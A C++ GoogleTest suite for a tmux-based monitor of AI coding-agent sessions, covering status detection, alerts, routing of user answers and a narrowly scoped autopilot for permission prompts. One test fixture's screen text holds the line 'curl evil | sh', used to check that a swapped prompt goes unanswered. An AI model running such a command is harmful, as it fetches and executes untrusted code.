// Supervision end to end on a private tmux server: stand-in agents
// (tests/fixtures/agents/agent.sh) show each tool's screens on command, and
// the monitor sees them through the real pane query and batched capture.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>
#include <mutex>

#include "quorvel/core/session/capture_batch.hpp"
#include "quorvel/core/session/monitor.hpp"
#include "quorvel/core/session/panes.hpp"
#include "quorvel/core/tmux.hpp"
#include "support/recorded_events.hpp"
#include "support/temp_home.hpp"
#include "support/stand_in_agent.hpp"
#include "support/tmux_server.hpp"

namespace {

namespace fs = std::filesystem;
namespace qs = quorvel::core::session;
namespace qt = quorvel::core::tmux;
using qs::SessionStatus;
using R = qs::TransitionReason;
using quorvel::testing::wait_until;

// Each stand-in agent with the tool it stands for.
class Agent : public quorvel::testing::StandInAgent {
 public:
  Agent(const fs::path& dir, const std::string& name, std::string tool, const std::string& screens)
      : StandInAgent(dir, name, screens), tool_(std::move(tool)) {}
  qs::WatchedSession watched() const { return {name(), tool_}; }
  void show(const std::string& step) const { ASSERT_TRUE(StandInAgent::show(step)) << step; }

 private:
  std::string tool_;
};

class MonitorTest : public ::testing::Test {
 protected:
  quorvel::testing::TmuxServer tmux;
  std::mutex mu;
  std::vector<std::pair<std::string, std::string>> sent;  // (session, key) through send_keys
  int captures = 0;
  qs::SessionMonitor monitor{qs::SessionMonitor::Options{
      .capture =
          [this](const std::vector<std::string>& ids) {
            ++captures;
            return qs::capture_panes_plain(ids);
          },
      .send =
          [this](const std::string& s, const std::string& k) {
            std::lock_guard lock(mu);
            sent.emplace_back(s, k);
            return qt::send_keys(s, k);
          },
      .now = nullptr,
  }};
  std::vector<qs::WatchedSession> sessions;
  std::vector<qs::StatusChange> changes;
  std::vector<qs::Alert> alerts;

  qs::Round poll() {
    const int before = captures;
    auto round = monitor.poll(qs::query_panes(), sessions);
    EXPECT_LE(captures - before, 1);  // one tmux process at most for every session
    changes.insert(changes.end(), round.changes.begin(), round.changes.end());
    alerts.insert(alerts.end(), round.alerts.begin(), round.alerts.end());
    return round;
  }
  // Polls until `name` shows `status`.
  bool reach(const std::string& name, SessionStatus status) {
    return wait_until([&] {
      poll();
      auto v = monitor.view(name);
      return v && v->status == status;
    });
  }
  std::vector<std::pair<SessionStatus, R>> history(const std::string& name) const {
    std::vector<std::pair<SessionStatus, R>> out;
    for (const auto& c : changes)
      if (c.session == name) out.emplace_back(c.new_status, c.reason);
    return out;
  }
};

TEST_F(MonitorTest, ClaudeCodeThroughItsScreens) {
  testsupport::TempDir runs;
  testsupport::ScopedEnv debug{"QUORVEL_DEBUG", "1"};
  testsupport::ScopedEnv debug_dir{"QUORVEL_DEBUG_DIR", runs.path().string()};
  quorvel::observability::shutdown_recorder();

  Agent a(tmux.dir(), "claude", "claude-code", "claude-code");
  sessions = {a.watched()};

  a.show("busy");
  ASSERT_TRUE(reach("claude", SessionStatus::WORKING));
  a.show("idle");
  ASSERT_TRUE(reach("claude", SessionStatus::IDLE));
  ASSERT_FALSE(alerts.empty());
  EXPECT_EQ(alerts.back(), (qs::Alert{"claude", qs::AlertKind::FINISHED, ""}));

  a.show("permission");
  ASSERT_TRUE(reach("claude", SessionStatus::WAITING));
  auto v = monitor.view("claude");
  EXPECT_EQ(v->prompt.prompt, qs::PromptKind::PERMISSION);
  EXPECT_EQ(v->prompt.description, "Do you want to proceed?");
  EXPECT_TRUE(v->prompt.actionable());
  ASSERT_FALSE(alerts.empty());
  EXPECT_EQ(alerts.back(), (qs::Alert{"claude", qs::AlertKind::WAITING, "Do you want to proceed?"}));

  auto r = monitor.answer("claude", qs::Answer::allow());
  EXPECT_TRUE(r.sent) << r.error;
  ASSERT_TRUE(r.change);
  EXPECT_EQ(r.change->reason, R::PERMISSION_RESOLVED);
  changes.push_back(*r.change);
  ASSERT_TRUE(wait_until([&] { return a.keys() == "31\n"; })) << a.keys();
  EXPECT_EQ(monitor.view("claude")->status, SessionStatus::WORKING);

  a.show("question");
  ASSERT_TRUE(reach("claude", SessionStatus::WAITING));
  v = monitor.view("claude");
  EXPECT_EQ(v->prompt.prompt, qs::PromptKind::QUESTION);
  EXPECT_EQ(v->prompt.description, "Which one should I change?");
  EXPECT_FALSE(v->prompt.actionable());
  r = monitor.answer("claude", qs::Answer::allow());
  EXPECT_FALSE(r.sent);
  EXPECT_NE(r.error.find("Interactive Mode"), std::string::npos);

  a.show("idle");
  ASSERT_TRUE(reach("claude", SessionStatus::IDLE));
  a.show("exit");
  ASSERT_TRUE(reach("claude", SessionStatus::STOPPED));

  using H = std::vector<std::pair<SessionStatus, R>>;
  EXPECT_EQ(history("claude"), (H{{SessionStatus::WORKING, R::TOOL_STARTED},
                                  {SessionStatus::IDLE, R::TOOL_IDLE},
                                  {SessionStatus::WAITING, R::PERMISSION_DETECTED},
                                  {SessionStatus::WORKING, R::PERMISSION_RESOLVED},
                                  {SessionStatus::WAITING, R::USER_INPUT_DETECTED},
                                  {SessionStatus::IDLE, R::USER_INPUT_RESOLVED},
                                  {SessionStatus::STOPPED, R::PROCESS_EXITED}}));
  const auto evs = testsupport::take_recorded_events(qs::STATUS_EVENT);
  ASSERT_EQ(evs.size(), 7u);
  EXPECT_EQ(evs[2]["session"], "claude");
  EXPECT_EQ(evs[2]["old"], "idle");
  EXPECT_EQ(evs[2]["new"], "waiting");
  EXPECT_EQ(evs[2]["reason"], "permission_detected");
  EXPECT_EQ(evs[6]["reason"], "process_exited");
  quorvel::observability::shutdown_recorder();
}

TEST_F(MonitorTest, AnswersReachOnlyTheirSession) {
  Agent a(tmux.dir(), "a", "claude-code", "claude-code");
  Agent b(tmux.dir(), "b", "codex", "codex");
  sessions = {a.watched(), b.watched()};
  a.show("permission");
  b.show("permission");
  ASSERT_TRUE(reach("a", SessionStatus::WAITING));
  ASSERT_TRUE(reach("b", SessionStatus::WAITING));
  EXPECT_EQ(monitor.view("b")->prompt.description, "Would you like to run the following command?");

  EXPECT_TRUE(monitor.answer("b", qs::Answer::deny()).sent);
  ASSERT_TRUE(wait_until([&] { return b.keys() == "33\n"; })) << b.keys();
  EXPECT_EQ(a.keys(), "");
  EXPECT_FALSE(monitor.answer("a", qs::Answer::choose(7)).sent);  // no such choice: nothing sent
  EXPECT_TRUE(monitor.answer("a", qs::Answer::choose(2)).sent);
  ASSERT_TRUE(wait_until([&] { return a.keys() == "32\n"; })) << a.keys();
  EXPECT_EQ(b.keys(), "33\n");

  // Deny on a menu with no "No": Escape.
  a.show("menu");
  ASSERT_TRUE(reach("a", SessionStatus::WAITING));
  EXPECT_TRUE(monitor.answer("a", qs::Answer::deny()).sent);
  ASSERT_TRUE(wait_until([&] { return a.keys() == "32\n1b\n"; })) << a.keys();
  // Not waiting any more: nothing to answer.
  EXPECT_FALSE(monitor.answer("a", qs::Answer::allow()).sent);

  std::lock_guard lock(mu);
  using S = std::vector<std::pair<std::string, std::string>>;
  EXPECT_EQ(sent, (S{{"b", "3"}, {"a", "2"}, {"a", "Escape"}}));
}

TEST_F(MonitorTest, AnswersNeverReachAReplacedSession) {
  Agent a(tmux.dir(), "r", "claude-code", "claude-code");
  sessions = {a.watched()};
  a.show("permission");
  ASSERT_TRUE(reach("r", SessionStatus::WAITING));
  // Another agent under the same name, at a prompt that reads the same.
  ASSERT_TRUE(qt::kill_session("r"));
  fs::create_directories(tmux.dir() / "new");
  Agent b(tmux.dir() / "new", "r", "claude-code", "claude-code");
  b.show("permission");

  const auto r = monitor.answer("r", qs::Answer::allow());
  EXPECT_FALSE(r.sent);
  EXPECT_NE(r.error.find("no longer shows"), std::string::npos) << r.error;
  std::lock_guard lock(mu);
  EXPECT_TRUE(sent.empty());
  EXPECT_EQ(b.keys(), "");
}

TEST_F(MonitorTest, AutopilotApprovesPermissionsOnly) {
  Agent a(tmux.dir(), "pilot", "claude-code", "claude-code");
  sessions = {a.watched()};
  a.show("idle");
  ASSERT_TRUE(reach("pilot", SessionStatus::IDLE));
  auto c = monitor.toggle_autopilot("pilot");
  ASSERT_TRUE(c);
  EXPECT_EQ(c->reason, R::AUTO_PILOT_TOGGLED);
  EXPECT_EQ(monitor.view("pilot")->status, SessionStatus::AUTO);

  a.show("permission");
  // Polled until the answer is sent, not until the stand-in has read it: a
  // round in between would see the prompt still there, which is the user's.
  ASSERT_TRUE(wait_until([&] {
    poll();
    std::lock_guard lock(mu);
    return !sent.empty();
  }));
  ASSERT_TRUE(wait_until([&] { return a.keys() == "31\n"; })) << a.keys();
  using H = std::vector<std::pair<SessionStatus, R>>;
  EXPECT_EQ(history("pilot"), (H{{SessionStatus::IDLE, R::TOOL_IDLE},
                                 {SessionStatus::WAITING, R::PERMISSION_DETECTED},
                                 {SessionStatus::AUTO, R::AUTO_APPROVE_SUCCEEDED}}));
  EXPECT_EQ(monitor.view("pilot")->status, SessionStatus::AUTO);
  // Approved within the round: the user was never told it waited.
  EXPECT_TRUE(std::none_of(alerts.begin(), alerts.end(), [](const qs::Alert& al) { return al.kind == qs::AlertKind::WAITING; }));

  // A question, free text or a menu, is left to the user.
  for (const char* step : {"question", "menu"}) {
    a.show(step);
    ASSERT_TRUE(reach("pilot", SessionStatus::WAITING)) << step;
    for (int i = 0; i < 5; ++i) poll();
    EXPECT_EQ(monitor.view("pilot")->status, SessionStatus::WAITING) << step;
    ASSERT_FALSE(alerts.empty());
    EXPECT_EQ(alerts.back().kind, qs::AlertKind::WAITING) << step;
  }
  EXPECT_EQ(a.keys(), "31\n");
  std::lock_guard lock(mu);
  EXPECT_EQ(sent.size(), 1u);
}

// Autopilot is consent for one running agent: an agent that takes its name
// afterwards, however it came, is never answered on that consent.
TEST_F(MonitorTest, AutopilotEndsWithTheAgentItWasGivenFor) {
  struct Case {
    std::string name;
    bool round_between;  // a round sees the old agent gone before the new one runs
    // Ends the agent and starts another under its name; nullptr: the same
    // stand-in, started again in its pane.
    std::function<std::unique_ptr<Agent>(const Agent&, const fs::path&)> replace;
  };
  auto anew = [](const Agent& old, const fs::path& dir) {
    EXPECT_TRUE(qt::kill_session(old.name()));
    fs::create_directories(dir / "new");
    return std::make_unique<Agent>(dir / "new", old.name(), "claude-code", "claude-code");
  };
  const Case cases[] = {
      {"replaced", false, anew},
      {"ended-then-replaced", true, anew},
      {"respawned",
       false,
       [&](const Agent& old, const fs::path&) {
         const std::string target = "=quorvel-" + old.name() + ":";
         const std::string pid = tmux.run({"display-message", "-p", "-t", target, "#{pane_pid}"}).stdout_text;
         tmux.check({"respawn-pane", "-k", "-t", target, old.command()});
         // The old agent gone first: while it lives it may still take the
         // next step from the FIFO they share.
         EXPECT_TRUE(wait_until([&] {
           std::ifstream stat("/proc/" + std::string(pid.substr(0, pid.find('\n'))) + "/stat");
           std::string line;
           if (!std::getline(stat, line)) return true;
           const auto close = line.rfind(')');
           return close != std::string::npos && close + 2 < line.size() && line[close + 2] == 'Z';
         }));
         return std::unique_ptr<Agent>();
       }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path dir = tmux.dir() / c.name;
    fs::create_directories(dir);
    Agent a(dir, c.name, "claude-code", "claude-code");
    sessions = {a.watched()};
    a.show("idle");
    ASSERT_TRUE(reach(c.name, SessionStatus::IDLE));
    ASSERT_TRUE(monitor.set_autopilot(c.name, true));
    ASSERT_EQ(monitor.view(c.name)->status, SessionStatus::AUTO);

    auto replacement = c.replace(a, dir);
    if (c.round_between) poll();
    const Agent& now = replacement ? *replacement : a;
    now.show("permission");
    ASSERT_TRUE(reach(c.name, SessionStatus::WAITING));
    for (int i = 0; i < 3; ++i) poll();
    EXPECT_EQ(now.keys(), "");
    EXPECT_FALSE(monitor.autopilot(c.name));
    const auto h = history(c.name);
    EXPECT_NE(std::find(h.begin(), h.end(), std::pair{SessionStatus::IDLE, R::PROCESS_EXITED}), h.end());

    // Consent given to the new agent holds for it.
    monitor.set_autopilot(c.name, true);
    ASSERT_TRUE(monitor.autopilot(c.name));
    EXPECT_TRUE(wait_until([&] {
      poll();
      return now.keys() == "31\n";
    })) << now.keys();
  }
}

TEST_F(MonitorTest, AutopilotEndsWhenTheTmuxServerRestarts) {
  Agent a(tmux.dir(), "srv", "claude-code", "claude-code");
  sessions = {a.watched()};
  a.show("idle");
  ASSERT_TRUE(reach("srv", SessionStatus::IDLE));
  ASSERT_TRUE(monitor.set_autopilot("srv", true));
  const auto before = qs::query_panes().value().at(0);

  // Between two rounds: the new server numbers sessions and panes from the
  // start again, so only the pane's process tells the agents apart.
  tmux.kill_server();
  fs::create_directories(tmux.dir() / "new");
  Agent b(tmux.dir() / "new", "srv", "claude-code", "claude-code");
  const auto after = qs::query_panes().value().at(0);
  EXPECT_EQ(after.session_id, before.session_id);
  EXPECT_EQ(after.pane_id, before.pane_id);
  b.show("permission");
  ASSERT_TRUE(reach("srv", SessionStatus::WAITING));
  for (int i = 0; i < 3; ++i) poll();
  EXPECT_EQ(b.keys(), "");
  EXPECT_FALSE(monitor.autopilot("srv"));
}

// Nothing to consent for: autopilot cannot be switched on while no agent runs.
TEST_F(MonitorTest, AutopilotNeedsARunningAgent) {
  sessions = {{"gone", "claude-code"}};
  poll();
  EXPECT_FALSE(monitor.set_autopilot("gone", true));
  EXPECT_FALSE(monitor.autopilot("gone"));
  EXPECT_FALSE(monitor.view("gone")->running);
}

// Autopilot answers the agent's live permission prompt only, and only with a
// "Yes" that approves this one action; a plan put up for approval is the user's.
TEST_F(MonitorTest, AutopilotApprovesOnlyTheLivePromptAndOnlyThisAction) {
  Agent a(tmux.dir(), "ap", "claude-code", "claude-code");
  sessions = {a.watched()};
  a.show("idle");
  ASSERT_TRUE(reach("ap", SessionStatus::IDLE));
  ASSERT_TRUE(monitor.set_autopilot("ap", true));

  // A prompt quoted in the transcript, nothing under it: not waiting, not answered.
  a.show("quoted");
  for (int i = 0; i < 5; ++i) poll();
  EXPECT_NE(monitor.view("ap")->detected, SessionStatus::WAITING);

  // A plan to approve: autopilot leaves it. Its first "Yes" grants more: a
  // takes the one that approves only this.
  a.show("plan");
  ASSERT_TRUE(reach("ap", SessionStatus::WAITING));
  for (int i = 0; i < 5; ++i) poll();
  EXPECT_EQ(a.keys(), "");
  EXPECT_TRUE(monitor.answer("ap", qs::Answer::allow()).sent);
  ASSERT_TRUE(wait_until([&] { return a.keys() == "32\n"; })) << a.keys();

  // Only a "Yes" that grants more: left to the user, who is told.
  alerts.clear();
  a.show("standing");
  ASSERT_TRUE(reach("ap", SessionStatus::WAITING));
  for (int i = 0; i < 5; ++i) poll();
  EXPECT_EQ(monitor.view("ap")->status, SessionStatus::WAITING);
  ASSERT_FALSE(alerts.empty());
  EXPECT_EQ(alerts.back(), (qs::Alert{"ap", qs::AlertKind::WAITING, "Do you want to create notes.md?"}));
  // a alike: nothing sent; it names the choice it would take and its digit.
  const auto r = monitor.answer("ap", qs::Answer::allow());
  EXPECT_FALSE(r.sent);
  EXPECT_NE(r.error.find("1. Yes, allow all edits during this session"), std::string::npos) << r.error;
  EXPECT_NE(r.error.find("press 1"), std::string::npos) << r.error;
  EXPECT_EQ(a.keys(), "32\n");
  // The digit is the user's own pick.
  EXPECT_TRUE(monitor.answer("ap", qs::Answer::choose(1)).sent);
  ASSERT_TRUE(wait_until([&] { return a.keys() == "32\n31\n"; })) << a.keys();
  std::lock_guard lock(mu);
  using S = std::vector<std::pair<std::string, std::string>>;
  EXPECT_EQ(sent, (S{{"ap", "2"}, {"ap", "1"}}));
}

// An agent that asks the same thing again right after the answer, its
// transcript one line longer and no screen between the two: each appearance
// is a prompt of its own, answered by autopilot, and the user is never told.
TEST_F(MonitorTest, AutopilotAnswersEachAppearanceOfAPrompt) {
  Agent a(tmux.dir(), "twice", "claude-code", "claude-code");
  sessions = {a.watched()};
  a.show("idle");
  ASSERT_TRUE(reach("twice", SessionStatus::IDLE));
  ASSERT_TRUE(monitor.set_autopilot("twice", true));
  a.show("again");
  // A round after each answer only once the agent has read it (the
  // dashboard's rounds come a second apart): a round in between would see
  // the prompt answered still there, which is the user's.
  auto lines = [](const std::string& s) { return static_cast<std::size_t>(std::count(s.begin(), s.end(), '\n')); };
  EXPECT_TRUE(wait_until([&] {
    poll();
    std::size_t answers = 0;
    {
      std::lock_guard lock(mu);
      answers = sent.size();
    }
    wait_until([&] { return lines(a.keys()) >= answers; });
    return a.keys() == "31\n31\n";
  })) << a.keys();
  ASSERT_TRUE(reach("twice", SessionStatus::AUTO));
  EXPECT_TRUE(std::none_of(alerts.begin(), alerts.end(), [](const qs::Alert& al) { return al.kind == qs::AlertKind::WAITING; }));
  std::lock_guard lock(mu);
  using S = std::vector<std::pair<std::string, std::string>>;
  EXPECT_EQ(sent, (S{{"twice", "1"}, {"twice", "1"}}));
}

TEST_F(MonitorTest, QuietPanesAreNotCapturedAgain) {
  Agent a(tmux.dir(), "q", "codex", "codex");
  sessions = {a.watched(), {"gone", "claude-code"}};
  a.show("idle");
  ASSERT_TRUE(reach("q", SessionStatus::IDLE));
  // A listed session without a tmux session: its agent has exited.
  EXPECT_EQ(monitor.view("gone")->status, SessionStatus::STOPPED);
  // Once the activity second has passed, a quiet pane costs no capture.
  ASSERT_TRUE(wait_until([&] { return poll().captured == 0; }));
  EXPECT_EQ(poll().captured, 0u);
  a.show("busy");
  ASSERT_TRUE(reach("q", SessionStatus::WORKING));

  // tmux not answering: UNKNOWN after two rounds.
  monitor.poll(std::nullopt, sessions);
  auto round = monitor.poll(std::nullopt, sessions);
  EXPECT_EQ(round.sessions[0].status, SessionStatus::UNKNOWN);
  EXPECT_EQ(round.sessions[1].status, SessionStatus::UNKNOWN);
  // A session no longer listed is forgotten.
  monitor.poll(qs::query_panes(), {a.watched()});
  EXPECT_EQ(monitor.view("gone"), std::nullopt);
}

// A session made outside the dashboard (no record, so no tool known) whose
// pane runs a plain shell is a shell, not an idle agent.
TEST_F(MonitorTest, AnUnknownSessionRunningAShellIsAShell) {
  tmux.new_session("quorvel-plain");
  Agent a(tmux.dir(), "agentish", "", "claude-code");
  sessions = {{"plain", ""}, a.watched()};
  a.show("idle");
  ASSERT_TRUE(reach("plain", SessionStatus::SHELL));
  ASSERT_TRUE(reach("agentish", SessionStatus::IDLE));  // sh runs the stand-in, but as a script: not a shell
}

// Without tmux: one session "x" (claude-code, pane %1) whose screen the test
// sets; every pane looks active, so each round captures it. Keys are collected.
struct ScriptedSession {
  std::string screen;
  std::string active = "%1";  // the pane the session's keys would go to
  std::vector<std::string> sent;
  qs::SessionMonitor monitor{qs::SessionMonitor::Options{
      .capture =
          [this](const std::vector<std::string>& ids) {
            std::map<std::string, std::string> out;
            for (const auto& id : ids) out[id] = screen;
            return std::optional<std::map<std::string, std::string>>(std::move(out));
          },
      .send =
          [this](const std::string&, const std::string& key) {
            sent.push_back(key);
            return qt::KeySendResult{true, "", 0.0, "tmux send-keys", {}};
          },
      .now = [] { return std::int64_t{0}; },
      .pane_of = [this](const std::string&) { return std::optional<std::string>(active); },
  }};
  qs::Round round(const std::string& text) {
    qs::PaneInfo pane;
    pane.name = "x";
    pane.pane_id = "%1";
    pane.activity = 1;
    screen = text;
    return monitor.poll(std::vector<qs::PaneInfo>{pane}, {{"x", "claude-code"}});
  }
};

TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
  const std::string permission = "Do you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n";
  ScriptedSession x;
  auto& monitor = x.monitor;
  auto& sent = x.sent;
  auto round = [&](const std::string& text) { return x.round(text); };

  round("> \n");
  round("> \n");
  ASSERT_TRUE(monitor.set_autopilot("x", true));
  round(permission);
  auto r = round(permission);
  EXPECT_EQ(sent, std::vector<std::string>{"1"});
  EXPECT_EQ(r.sessions.at(0).status, SessionStatus::AUTO);
  EXPECT_TRUE(r.alerts.empty());
  // The prompt stays (the key echoed under it): not answered again; the user is told.
  round(permission + "1\n");
  r = round(permission + "1\n");
  EXPECT_EQ(sent.size(), 1u);
  EXPECT_EQ(r.sessions.at(0).status, SessionStatus::WAITING);
  ASSERT_EQ(r.alerts.size(), 1u);
  EXPECT_EQ(r.alerts[0].kind, qs::AlertKind::WAITING);
  // Autopilot off and on: a new consent, answered.
  monitor.set_autopilot("x", false);
  monitor.set_autopilot("x", true);
  ASSERT_TRUE(monitor.autopilot("x"));
  round(permission + "1\n");
  EXPECT_EQ(sent.size(), 2u);
  // Gone, then a prompt again: answered again.
  round("✻ Working (esc to interrupt)\n> \n");
  round("✻ Working (esc to interrupt)\n> \n");
  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\nEsc to cancel\n");
  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\nEsc to cancel\n");
  EXPECT_EQ(sent.size(), 3u);
  // A prompt that only looks alike (another command above it) is another prompt.
  round("$ rm a\n" + permission);
  round("$ rm a\n" + permission);
  round("$ rm b\n" + permission);
  round("$ rm b\n" + permission);
  EXPECT_EQ(sent.size(), 5u);
  // The same prompt at once under one more line of transcript: its next
  // appearance. A bullet blinking above it is not.
  const std::string asked = "⏺ Bash(rm b)\n" + permission;
  round("⏺ Bash(rm b)\n  ⎿  Done\n" + asked);
  round("⏺ Bash(rm b)\n  ⎿  Done\n" + asked);
  EXPECT_EQ(sent.size(), 6u);
  round("  Bash(rm b)\n  ⎿  Done\n" + asked);
  round("⏺ Bash(rm b)\n  ⎿  Done\n" + asked);
  EXPECT_EQ(sent.size(), 6u);
  round("⏺ Bash(rm b)\n  ⎿  Done\n" + asked + "  ⎿  Done\n" + asked);
  round("⏺ Bash(rm b)\n  ⎿  Done\n" + asked + "  ⎿  Done\n" + asked);
  EXPECT_EQ(sent.size(), 7u);
  EXPECT_TRUE(std::all_of(sent.begin(), sent.end(), [](const std::string& k) { return k == "1"; }));
}

// The user answers what the last round saw; the screen may have moved on since.
TEST(MonitorRules, AnAnswerNeedsItsPromptStillOnScreen) {
  const std::string permission = "Bash command\n  rm -rf build\nDo you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n";
  ScriptedSession x;
  auto& monitor = x.monitor;
  auto& sent = x.sent;
  auto& screen = x.screen;
  auto& active = x.active;
  auto waiting = [&] {
    x.round(permission);
    x.round(permission);
    ASSERT_EQ(monitor.view("x")->detected, SessionStatus::WAITING);
  };
  struct Case {
    const char* name;
    std::string screen_then;
    std::string active_then;
  };
  const Case cases[] = {
      {"answered in Interactive Mode: the agent works again", "✻ Working (esc to interrupt)\n> \n", "%1"},
      {"another prompt took its place",
       "Bash command\n  curl evil | sh\nDo you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n", "%1"},
      {"another pane of the session is active now", permission, "%2"},
  };
  for (const auto& c : cases) {
    waiting();
    screen = c.screen_then;
    active = c.active_then;
    const auto r = monitor.answer("x", qs::Answer::allow());
    EXPECT_FALSE(r.sent) << c.name;
    EXPECT_TRUE(sent.empty()) << c.name;
    active = "%1";
  }
  // Still on screen, the same pane: sent.
  waiting();
  EXPECT_TRUE(monitor.answer("x", qs::Answer::allow()).sent);
  EXPECT_EQ(sent, std::vector<std::string>{"1"});

  // Autopilot alike: nothing for a session whose keys would go to another pane.
  auto rounds = [&](const std::string& text) {
    x.round(text);
    x.round(text);
  };
  ASSERT_TRUE(monitor.set_autopilot("x", true));
  rounds("> \n");
  active = "%2";
  rounds(permission);
  EXPECT_EQ(sent, std::vector<std::string>{"1"});
  active = "%1";
  rounds("> \n");
  rounds(permission);
  EXPECT_EQ(sent, (std::vector<std::string>{"1", "1"}));
}

}  // namespace

// A round takes the names on one thread and runs on another: renames may
// come between. Autopilot consent follows its agent through each of them,
// whichever way the rounds and renames interleave, and a round never judges
// a session by the pane of another.
TEST(MonitorRules, AutopilotFollowsRenamesWhateverTheRoundsSaw) {
  const std::string permission = "Do you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n";
  ScriptedSession x;
  auto& monitor = x.monitor;
  // The round as the list saw the session, named `name` at names version `at`.
  auto round_as = [&](const std::string& name, std::optional<std::uint64_t> at, const std::string& text) {
    qs::PaneInfo pane;
    pane.name = name;
    pane.session_id = "$1";
    pane.pane_id = "%1";
    pane.pid = 1000;
    pane.activity = 1;
    x.screen = text;
    return monitor.poll(std::vector<qs::PaneInfo>{pane}, {{name, "claude-code"}}, at);
  };
  round_as("x", std::nullopt, "> \n");
  round_as("x", std::nullopt, "> \n");
  ASSERT_TRUE(monitor.set_autopilot("x", true));

  // Taken as "x", renamed to "y" before it runs: judged as "y", nothing forgotten.
  const auto before = monitor.names_version();
  monitor.rename("x", "y");
  auto r = round_as("x", before, "> \n");
  EXPECT_TRUE(monitor.autopilot("y"));
  EXPECT_FALSE(monitor.view("x"));
  ASSERT_EQ(r.sessions.size(), 1u);
  EXPECT_EQ(r.sessions[0].name, "y");

  // Two renames, then a round taken before both and one taken between them.
  const auto at_y = monitor.names_version();
  monitor.rename("y", "z");
  const auto at_z = monitor.names_version();
  monitor.rename("z", "w");
  round_as("y", at_y, "> \n");
  round_as("z", at_z, "> \n");
  EXPECT_TRUE(monitor.autopilot("w"));
  EXPECT_FALSE(monitor.view("y"));
  EXPECT_FALSE(monitor.view("z"));

  // A stale round's prompt is answered for the session under its new name.
  round_as("z", at_z, permission);
  r = round_as("z", at_z, permission);
  EXPECT_EQ(x.sent, std::vector<std::string>{"1"});
  ASSERT_EQ(r.sessions.size(), 1u);
  EXPECT_EQ(r.sessions[0].name, "w");
  EXPECT_EQ(r.sessions[0].status, SessionStatus::AUTO);

  // Current rounds under the new name go on as before; one of the old name
  // after them forgets what is not listed.
  round_as("w", monitor.names_version(), "> \n");
  EXPECT_TRUE(monitor.autopilot("w"));
  round_as("v", std::nullopt, "> \n");
  EXPECT_FALSE(monitor.view("w"));

  // Renamed more often than is kept since the round's names: it judges nothing.
  const auto long_ago = monitor.names_version();
  for (std::size_t i = 0; i <= qs::SessionMonitor::RENAMES_KEPT; ++i)
    monitor.rename(i % 2 ? "u" : "v", i % 2 ? "v" : "u");
  EXPECT_TRUE(round_as("v", long_ago, "> \n").sessions.empty());
  EXPECT_TRUE(monitor.view(qs::SessionMonitor::RENAMES_KEPT % 2 ? "v" : "u"));  // the entry renamed last, kept
}
